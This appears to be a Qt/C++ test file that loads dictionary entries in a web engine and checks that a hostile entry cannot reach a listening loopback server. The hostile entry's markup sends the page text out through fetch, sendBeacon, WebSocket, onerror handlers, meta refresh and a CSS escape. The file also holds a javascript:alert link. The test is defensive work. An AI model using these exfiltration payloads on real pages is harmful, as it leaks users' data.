// MERLOWAVE_TEST_NEEDS_X11
// MERLOWAVE_TEST_USES_WEB_ENGINE
// The card's MDict entry view in a real web engine: the built page with its .mdd resources, a
// hostile entry against a listening loopback server, word links and missing resources.
#include "dictionary_card_rig.h"
#include "fake_backend.h"
#include "features/dictionary/dictionary_card_model.h"
#include "gl_share_context.h"
#include "services/dict/mdict/mdict_store.h"
#include "services/dict/mdict_service.h"
#include "test_support.h"

#include <QGuiApplication>
#include <QQmlComponent>
#include <QQmlEngine>
#include <QQuickWindow>
#include <QTemporaryDir>
#include <QTest>

#include <cstdlib>

using namespace Qt::StringLiterals;

namespace {

// The test window. It holds the entry view under test, a raw view on the same profile and a
// control view on the default one. The C++ side drives it through the functions evaluate, loadRaw
// and loadControl and reads the results from the root properties. evaluate clears probe before it
// runs the script and the callback fills it later, so a probe that is not null belongs to the
// latest script. The bundle id and the HTML are bound to the loaded item, so setting them on the
// window is enough to change the page.
const char *page = R"QML(
import QtQuick
import QtQuick.Window
import QtWebEngine
import MerlowaveWeb

Window {
    id: root
    width: 640
    height: 480
    visible: true
    property var mdict
    property string bundleId
    property string html
    property string rawHtml
    property string controlUrl
    property var probe: null
    property var lookups: []
    property var card: null
    property int missingChanges: 0
    readonly property var entryView: loader.item
    readonly property bool loaded: loader.item ? loader.item.pageLoaded : false
    readonly property bool missing: loader.item ? loader.item.missing : false
    readonly property int blocked: MdictWeb.blocked
    property bool rawLoaded: false
    property bool controlLoaded: false

    Loader {
        id: loader
        anchors.fill: parent
        source: "qrc:/assets/MdictEntryView.qml"
        onLoaded: {
            item.mdict = root.mdict
            item.headword = "word"
            item.bundleId = Qt.binding(function() { return root.bundleId })
            item.html = Qt.binding(function() { return root.html })
        }
    }
    Connections {
        target: loader.item
        // As the card's body wires it.
        function onEntryRequested(word) {
            root.lookups = root.lookups.concat([word])
            if (root.card)
                root.card.lookupWord(word)
        }
        function onMissingChanged() { if (loader.item.missing) root.missingChanges++ }
    }
    function evaluate(script) {
        root.probe = null
        loader.item.evaluate(script, function(r) { root.probe = r })
    }

    // A page that skips the builder (no policy, nothing removed) in the MDict profile: only
    // the request interceptor stands between its loads and the network. Navigations are the
    // navigation rule's (a main frame blocked by the interceptor trips Qt WebEngine 6.4 under
    // AddressSanitizer).
    MdictResourceScheme {
        id: rawScheme
        profile: MdictWeb.profile
        bundleId: "rawpage"
        html: root.rawHtml
    }
    WebEngineView {
        id: rawView
        width: 10
        height: 10
        profile: MdictWeb.profile
        onNavigationRequested: function(request) {
            if (MdictWeb.allowsNavigation(request.url, "rawpage"))
                request.accept()
            else
                request.reject()
        }
        onLoadingChanged: function(info) {
            if (info.status === WebEngineView.LoadSucceededStatus)
                root.rawLoaded = true
        }
    }
    function loadRaw() { rawView.url = rawScheme.documentUrl }

    // The same server seen from the default profile: proves it is listening.
    WebEngineView {
        id: controlView
        width: 10
        height: 10
        onLoadingChanged: function(info) {
            if (info.status !== WebEngineView.LoadStartedStatus)
                root.controlLoaded = true
        }
    }
    function loadControl() { controlView.url = root.controlUrl }
}
)QML";

} // namespace

// The tests share one window, one engine and one server, and run in the order declared here. State
// carries over between them: the page left by one test is what the next one starts from, and
// counters such as missingChanges keep growing.
class TestMdictEntryPage : public QObject {
    Q_OBJECT
private Q_SLOTS:
    void initTestCase();
    void stylesAndImageFromTheMdd();
    void hostileEntryReachesNothing();
    void wordLinkOpensItsCard();
    void missingResourceReportedOnce();

private:
    bool loadEntry(const QString &html);
    QVariant evaluate(const QString &script);

    QTemporaryDir m_tmp;
    // The service works through a bare pointer to this store, so the store has to be made first
    // and live as long as the service.
    std::unique_ptr<FileMdictStore> m_store;
    std::unique_ptr<MdictService> m_mdict;
    QQmlEngine *m_engine = nullptr;
    QObject *m_window = nullptr;
    FakeBackend m_server;
    const QString m_id = u"0f3a"_s;
};

// Starts the server, lays out a bundle on disk, builds the service over it and opens the window. A
// failure or a skip in here applies to all the tests, since each needs that window.
void TestMdictEntryPage::initTestCase()
{
    QVERIFY(m_server.start());
    const QString root = m_tmp.filePath(u"mdict"_s);
    QDir().mkpath(root + u"/v1"_s);
    // The path below the root has to match the bundle: directory "v1" and file "MdbR.mdd". No
    // dictionary text is copied, because the tests hand in their own HTML and need the bundle only
    // for its resources.
    MdictBundle bundle { m_id, u"v1"_s, u"Test"_s, QString(), { u"MdbR.mdd"_s } };
    QVERIFY(QFile::copy(TestSupport::testdata(u"mdict/knifer/MdbR.mdd"_s), root + u"/v1/MdbR.mdd"_s));
    m_store = std::make_unique<FileMdictStore>(root);
    m_store->save({ bundle });
    m_mdict = std::make_unique<MdictService>(m_store.get(), nullptr);

    // Lives to the end of the process: Qt WebEngine 6.4's teardown trips AddressSanitizer.
    m_engine = new QQmlEngine;
    // The MerlowaveWeb module is found through this path, so it has to be added before the
    // component is compiled.
    m_engine->addImportPath(QStringLiteral(MERLOWAVE_BINARY_DIR "/webqml"));
    QQmlComponent component(m_engine);
    // The address only names the inline source in error messages and serves as its base; no file
    // has to exist there.
    component.setData(page, QUrl(u"file:///mdict_entry_page.qml"_s));
    // This has to come before the general check below, which would turn a machine without a usable
    // web engine into a failure. An error that does not mention QtWebEngine still fails.
    if (component.isError() && component.errorString().contains(u"QtWebEngine"_s))
        QSKIP(qPrintable(u"the web engine cannot start here: "_s + component.errorString()));
    QVERIFY2(!component.isError(), qPrintable(component.errorString()));
    // The loader's handler copies mdict into the view once and does not bind it, so the service
    // must be in place before the loader runs. Initial properties are set before the component is
    // completed; setting it afterwards would be too late.
    m_window = component.createWithInitialProperties(
        { { u"mdict"_s, QVariant::fromValue<QObject *>(m_mdict.get()) },
            { u"controlUrl"_s, QString(m_server.baseUrl() + u"/control"_s) } });
    QVERIFY2(m_window, qPrintable(component.errorString()));
    QTRY_VERIFY_WITH_TIMEOUT(m_window->property("entryView").value<QObject *>(), 30'000);
}

// Shows the given HTML in the entry view and returns false when it has not loaded within a minute.
// The short wait comes first because "loaded" may still be true from the page before, and the
// second wait would then return at once for the old page.
bool TestMdictEntryPage::loadEntry(const QString &html)
{
    m_window->setProperty("bundleId", m_id);
    m_window->setProperty("html", html);
    // The view reloads on the next turn of the loop; wait for that load to end.
    QTest::qWait(50);
    return QTest::qWaitFor([&] { return m_window->property("loaded").toBool(); }, 60'000);
}

// Turns the callback of the page's evaluate into a plain return value by running the event loop
// until probe is filled. A script that yields null cannot be told from one still running: it costs
// the full 20 seconds and returns null.
QVariant TestMdictEntryPage::evaluate(const QString &script)
{
    QMetaObject::invokeMethod(m_window, "evaluate", Q_ARG(QVariant, script));
    QTest::qWaitFor([&] { return !m_window->property("probe").isNull(); }, 20'000);
    return m_window->property("probe");
}

void TestMdictEntryPage::stylesAndImageFromTheMdd()
{
    // The addresses are relative, so they resolve against the page's own address and reach the
    // bundle through the resource scheme.
    QVERIFY(loadEntry(u"<link rel=\"stylesheet\" href=\"MdbR/css/seekbar.css\">"
                      "<div id=\"entry\">Lowercase.</div><img id=\"pic\" src=\"MdbR/sin.png\">"_s));
    QVariantMap probe;
    // The page is asked again until the image is complete, and each try replaces probe. An image
    // that failed counts as complete too, which is why its width is checked separately below.
    QTRY_VERIFY_WITH_TIMEOUT(
        (probe = evaluate(
             u"(function() { var p = document.getElementById('pic');"
             "  var rules = 0; for (var s of document.styleSheets) if (s.href) rules += s.cssRules.length;"
             "  return { done: p.complete, pic: p.naturalWidth, rules: rules,"
             "    text: document.getElementById('entry').textContent }; })()"_s)
                     .toMap())
            .value(u"done"_s)
            .toBool(),
        30'000);
    QCOMPARE(probe.value(u"text"_s).toString(), u"Lowercase."_s);
    // Only sheets with an address are counted, so an inline style element cannot satisfy this
    // check.
    QVERIFY2(probe.value(u"rules"_s).toInt() > 0, "the .mdd style sheet did not load");
    QVERIFY2(probe.value(u"pic"_s).toInt() > 0, "the .mdd image did not load");
    QVERIFY(!m_window->property("missing").toBool());
}

void TestMdictEntryPage::hostileEntryReachesNothing()
{
    const QString base = m_server.baseUrl();
    // The count must cover this test alone, because the check below expects exactly zero.
    m_server.clearRequests();
    // Each element tries another way to reach the server and has its own path, so a request that
    // gets through tells which one did it. "u\72l(" is a CSS escape that reads as "url(", and
    // none.png is absent so that its error handler runs.
    const QString hostile = u"<div id=\"entry\">secret words</div>"
                            "<script>fetch('BASE/fetch?' + document.body.innerText);"
                            "navigator.sendBeacon('BASE/beacon', 'x'); new WebSocket('ws://HOSTPORT/ws');"
                            "new Image().src = 'BASE/script-image';</script>"
                            "<script src=\"BASE/script.js\"></script>"
                            "<img src=\"BASE/img.png\">"
                            "<img src=\"none.png\" onerror=\"new Image().src='BASE/onerror'\">"
                            "<iframe src=\"BASE/frame\"></iframe>"
                            "<meta http-equiv=\"refresh\" content=\"0;url=BASE/refresh\">"
                            "<link rel=\"stylesheet\" href=\"BASE/style.css\">"
                            "<div style=\"background-image: u\\72l(BASE/css-escape)\">x</div>"
                            "<form action=\"BASE/form\"><input type=\"submit\"></form>"_s;
    // The socket address has a scheme of its own and cannot use the base address, so it gets host
    // and port separately.
    const QString html = QString(hostile)
                             .replace(u"BASE"_s, base)
                             .replace(u"HOSTPORT"_s, u"127.0.0.1:"_s + QString::number(m_server.port()));
    QVERIFY(loadEntry(html));
    // And the same markup with no builder in front of it: the interceptor alone.
    m_window->setProperty("rawHtml",
        QString(u"<!doctype html><body>"_s + html
            + QString(u"<img src=\"BASE/raw.png\">"_s).replace(u"BASE"_s, base)));
    // rawHtml has to be set before this call, because the scheme serves it as soon as the view
    // asks for the document.
    QMetaObject::invokeMethod(m_window, "loadRaw");
    QTRY_VERIFY_WITH_TIMEOUT(m_window->property("rawLoaded").toBool(), 60'000);
    QTest::qWait(2000); // time for late loads (the refresh, the error handler)
    QCOMPARE(m_server.requestCount(), size_t(0));
    // Zero requests would also be the result of a page that never tried. A blocked count above
    // zero shows that loads were attempted and stopped.
    QVERIFY(m_window->property("blocked").toInt() > 0);

    // The control load comes after the zero check, since its own request raises the count.
    QMetaObject::invokeMethod(m_window, "loadControl");
    // The flag is set for a failed load as well: the answer to /control does not matter, only that
    // the request arrives.
    QTRY_VERIFY_WITH_TIMEOUT(m_window->property("controlLoaded").toBool(), 60'000);
    QTRY_VERIFY_WITH_TIMEOUT(m_server.requestCount() > 0, 10'000); // the server was listening
}

// Follows a click through the whole chain: the view emits entryRequested, the window's handler
// records the word and passes it to the card, and the card's controller asks the query for it.
void TestMdictEntryPage::wordLinkOpensItsCard()
{
    // A card on an open lookup, as the dictionary card has it.
    TestSupport::DictionaryCardRig rig;
    DictEntry shown;
    shown.word = u"相思子"_s;
    shown.source = DictSource::Llm;
    // The prepared answer has to be in place before begin starts the first lookup.
    rig.query.entry = shown;
    rig.begin(u"相思子"_s);
    DictionaryCardModel card(rig.controller.get(), { rig.settings.get(), {}, {}, {}, nullptr, true, false });
    m_window->setProperty("card", QVariant::fromValue<QObject *>(&card));
    rig.query.entry->word.clear(); // the next answer is the looked-up word
    QVERIFY(loadEntry(u"<p style=\"font-size:40px\"><a id=\"w\" href=\"entry://go%20on#sense\">go on</a> "
                      "<a id=\"x\" href=\"javascript:alert(1)\">js</a></p>"_s));
    QVariantMap box;
    // The link has no usable position until it is laid out, so the script is repeated until the
    // width is above zero. It returns the middle of the link, the safest point to click.
    QTRY_VERIFY_WITH_TIMEOUT((box = evaluate(u"(function() { var r = document.getElementById('w')"
                                             ".getBoundingClientRect(); return { x: r.x + r.width / 2,"
                                             " y: r.y + r.height / 2, w: r.width }; })()"_s)
                                        .toMap())
                                 .value(u"w"_s)
                                 .toDouble()
            > 0,
        20'000);
    auto *window = qobject_cast<QQuickWindow *>(m_window);
    QVERIFY(window);
    // Page coordinates serve as window coordinates without any offset, because the entry view
    // fills the window from its top left corner.
    const QPoint at(int(box.value(u"x"_s).toDouble()), int(box.value(u"y"_s).toDouble()));
    // Each try clicks again and gives the lookup 300 ms to come back. A slow answer can leave
    // several words in the list, so only the first is compared.
    QTRY_VERIFY_WITH_TIMEOUT(
        [&] {
            QTest::mouseClick(window, Qt::LeftButton, {}, at);
            QTest::qWait(300);
            return !m_window->property("lookups").toStringList().isEmpty();
        }(),
        20'000);
    QCOMPARE(m_window->property("lookups").toStringList().first(), u"go on"_s);
    QTRY_COMPARE(rig.controller->currentWordText(), u"go on"_s); // the card now shows that word
    QVERIFY(rig.query.asked.contains(u"go on"_s));
    QVERIFY(rig.controller->canGoBack()); // with the first word on its history
    // The card is local to this test while the window lives on, so the window lets go of it before
    // it is destroyed.
    m_window->setProperty("card", QVariant());
    // The page stayed where it was: the link acted through the handler, not a navigation.
    QCOMPARE(evaluate(u"location.href"_s).toString(), u"mdict-resource://0f3a/"_s);
}

// The count is compared with its value at the start, because earlier pages also had missing
// images. The flag has to be false first, or its change to true would not be seen; the page of the
// test before asks for no resource and leaves it so.
void TestMdictEntryPage::missingResourceReportedOnce()
{
    const int before = m_window->property("missingChanges").toInt();
    QVERIFY(!m_window->property("missing").toBool());
    // One file is missing at the top and one inside a folder that the bundle does have; together
    // they must give a single report.
    QVERIFY(loadEntry(u"<img src=\"none.png\"><img src=\"MdbR/absent.png\"><p>x</p>"_s));
    QTRY_VERIFY_WITH_TIMEOUT(m_window->property("missing").toBool(), 30'000);
    // Leaves time for the second image to fail, so that a second report would be counted.
    QTest::qWait(500);
    QCOMPARE(m_window->property("missingChanges").toInt(), before + 1);
}

int main(int argc, char **argv)
{
    // Chromium refuses to start as root with its sandbox on. The variable has to be set before the
    // engine starts, and a value that is already set is kept.
    if (geteuid() == 0 && !qEnvironmentVariableIsSet("QTWEBENGINE_DISABLE_SANDBOX"))
        qputenv("QTWEBENGINE_DISABLE_SANDBOX", "1");
    QGuiApplication app(argc, argv);
    // The context is made after the application and installed before initTestCase shows the first
    // window.
    GlShareContext shareContext;
    shareContext.install();
    TestMdictEntryPage test;
    const int failures = QTest::qExec(&test, argc, argv);
    // Skips the engine's teardown (see initTestCase).
    std::_Exit(failures);
}

#include "tst_mdict_entry_page.moc"
